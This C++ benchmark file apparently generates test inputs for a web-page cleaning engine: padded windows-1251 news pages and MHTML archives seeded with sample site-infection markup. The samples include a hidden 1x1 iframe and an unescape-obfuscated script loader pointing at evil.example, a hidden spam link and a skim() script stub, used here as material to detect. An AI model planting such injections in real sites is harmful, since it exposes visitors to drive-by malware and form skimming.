#include "bench/sample_texts.h"

#include "engine/archive/internal/base64_body_codec.h"
#include "engine/cleaning.h"

namespace carvemontrix::bench {
namespace {

// The Cyrillic stands as byte escapes, so the page holds code page 1251 however this source is
// encoded. A hex escape swallows every hex digit behind it, so the text after one must not begin
// with 0-9 or a-f.
const std::string kPageHead =
    "<!DOCTYPE html>\r\n<html>\r\n<head>\r\n<meta charset=\"windows-1251\">\r\n"
    "<title>\xcd\xee\xe2\xee\xf1\xf2\xe8</title>\r\n"  // "Новости" in code page 1251
    "<link rel=\"stylesheet\" href=\"/css/site.css\">\r\n</head>\r\n<body>\r\n";
const std::string kPageTail = "</body>\r\n</html>\r\n";

// What an infection puts into a page, once per block.
const std::string kInjections =
    "<iframe src=\"http://evil.example/in.php\" width=\"1\" height=\"1\" "
    "style=\"visibility:hidden\"></iframe>\r\n"
    "<script type=\"text/javascript\">document.write(unescape('%3Cscript src=%22' + "
    "'http://evil.example/j.js%22%3E%3C/script%3E'));</script>\r\n"
    "<noscript><a href=\"http://evil.example/\">\xef\xee\xe4\xf0\xee\xe1\xed\xe5\xe5</a>"
    "</noscript>\r\n"
    "<p>\xd1\xec. <a href=\"http://partner.example/offer\">offer</a> and "
    "<a href=\"http://partner.example/more\">more</a></p>\r\n";

// The page's own text, repeated to fill a block.
const std::string kParagraph =
    "<p class=\"news\">\xcf\xf0\xe8\xec\xe5\xf0 \xf2\xe5\xea\xf1\xf2\xe0 "
    "\xed\xee\xe2\xee\xf1\xf2\xe8 \xf1\xe0\xe9\xf2\xe0, with <b>markup</b>, "
    "<a href=\"https://site.example/news/item.html\">a link</a> and "
    "<img src=\"/img/photo.jpg\" alt=\"\xf4\xee\xf2\xee\" width=\"120\" height=\"80\">.</p>\r\n";

constexpr std::size_t kBlockSize = 10'000;

std::string MakeBlock() {
  std::string block = "<div class=\"block\">\r\n";
  const std::size_t closing = 8;  // "</div>\r\n"
  // Reserves room for a paragraph, the injections and the closing tag together, so the block stays
  // within kBlockSize whichever of them a round adds.
  while (block.size() + kParagraph.size() + kInjections.size() + closing <= kBlockSize) {
    block += kParagraph;
    // Adds the injections once, behind the first paragraph that takes the block past 5,000 bytes;
    // after that the search finds their iframe.
    if (block.size() > kBlockSize / 2 && block.find("<iframe") == std::string::npos)
      block += kInjections;
  }
  return block + "</div>\r\n";
}

// `body` between the page's head and tail, padded with one paragraph to exactly `size` bytes.
std::string FramePage(std::string body, std::size_t size) {
  std::string page = kPageHead + std::move(body);
  const std::size_t used = page.size() + kPageTail.size();
  if (used < size) {
    // The filler's tags and line break take 9 bytes, so a room of 20 gives 11 dots. A smaller room
    // cannot hold them and is filled with spaces.
    const std::size_t room = size - used;
    page += room >= 9 ? "<p>" + std::string(room - 9, '.') + "</p>\r\n" : std::string(room, ' ');
  }
  page += kPageTail;
  // Changes nothing after padding. When head, body and tail together exceed `size`, it cuts the
  // end off so that the length still holds.
  page.resize(size);
  return page;
}

const std::string kBoundary = "----=_NextPart_000_0000_01D00000.00000000";

std::string ArchiveHead() {
  return "From: <Saved by a web browser>\r\n"
         "Subject: \xcd\xee\xe2\xee\xf1\xf2\xe8\r\n"
         "MIME-Version: 1.0\r\n"
         "Content-Type: multipart/related;\r\n\ttype=\"text/html\";\r\n\tboundary=\"" +
         kBoundary + "\"\r\n\r\nThis is a multi-part message in MIME format.\r\n\r\n--" +
         kBoundary +
         "\r\nContent-Type: text/html;\r\n\tcharset=\"windows-1251\"\r\n"
         "Content-Transfer-Encoding: base64\r\n"
         "Content-Location: http://site.example/news/index.html\r\n\r\n";
}

// The leading CR LF sets the delimiter at the start of a line; the "--" behind the last boundary
// ends the multipart body.
std::string ArchiveTail() {
  return "\r\n--" + kBoundary +
         "\r\nContent-Type: image/gif\r\nContent-Transfer-Encoding: base64\r\n"
         "Content-Location: http://site.example/img/logo.gif\r\n\r\n"
         "R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==\r\n\r\n--" +
         kBoundary + "--\r\n";
}

}  // namespace

std::string InfectedPage(std::size_t size) {
  const std::string block = MakeBlock();
  std::string body;
  body.reserve(size);
  while (kPageHead.size() + body.size() + block.size() + kPageTail.size() <= size) body += block;
  return FramePage(std::move(body), size);
}

std::string PageOfLinks(std::size_t size, std::size_t links) {
  const std::string prefix = "<a href=\"http://site.example/\">";
  const std::string suffix = "</a>\r\n";
  // Needs `links` above zero and at least 37 bytes for each, the length of prefix and suffix. A
  // spacing of 100 gives 63 letters of link text; what the division leaves over becomes
  // FramePage's filler, which adds no link.
  const std::size_t spacing = (size - kPageHead.size() - kPageTail.size()) / links;
  const std::string unit =
      prefix + std::string(spacing - prefix.size() - suffix.size(), 'w') + suffix;
  std::string body;
  body.reserve(size);
  for (std::size_t i = 0; i < links; ++i) body += unit;
  return FramePage(std::move(body), size);
}

// `size` must exceed head and tail together, as the subtraction is unsigned. With 7,800 bytes
// between them the page gets 100 lines of 57 bytes, 5,700 in all.
std::string InfectedWebArchive(std::size_t size) {
  const std::string head = ArchiveHead();
  const std::string tail = ArchiveTail();
  // Base64 makes four characters of three bytes and adds CR LF to every 76 of them.
  const std::size_t pageSize = (size - head.size() - tail.size()) / 78 * 57;
  NoProgress none;
  return head + EncodeBase64Body(InfectedPage(pageSize), 0, 0, none) + tail;
}

std::string ManyPartWebArchive(std::size_t parts) {
  const std::string boundary = "----MultipartBoundary--bench----";
  std::string text =
      "From: <Saved by Blink>\r\nMIME-Version: 1.0\r\nContent-Type: multipart/related;\r\n"
      "\ttype=\"text/html\";\r\n\tboundary=\"" +
      boundary + "\"\r\n\r\n";
  // In quoted-printable a literal "=" is written "=3D", so the iframe's attribute reads src="..."
  // once decoded.
  const std::string frame =
      "Content-Type: text/html\r\nContent-ID: <frame@mhtml.blink>\r\n"
      "Content-Transfer-Encoding: quoted-printable\r\n"
      "Content-Location: https://site.example/frame.htm\r\n\r\n"
      "<html><body><iframe src=3D\"http://evil.example/\"></iframe>\r\n\r\n"
      "<script>skim()</script><p>Frame</p></body></html>\r\n";
  const std::string image =
      "Content-Type: image/gif\r\nContent-Transfer-Encoding: base64\r\n"
      "Content-Location: https://site.example/img/dot.gif\r\n"
      "X-Note: a header folded\r\n\tover\r\n\tthree lines\r\n\r\n"
      "R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==\r\n";
  // Starts with a frame: 25 parts give frames at 0, 10 and 20 and 22 images. With no parts, the
  // header and the closing delimiter remain.
  for (std::size_t i = 0; i < parts; ++i)
    text += "--" + boundary + "\r\n" + (i % 10 == 0 ? frame : image) + "\r\n";
  return text + "--" + boundary + "--\r\n";
}

}  // namespace carvemontrix::bench
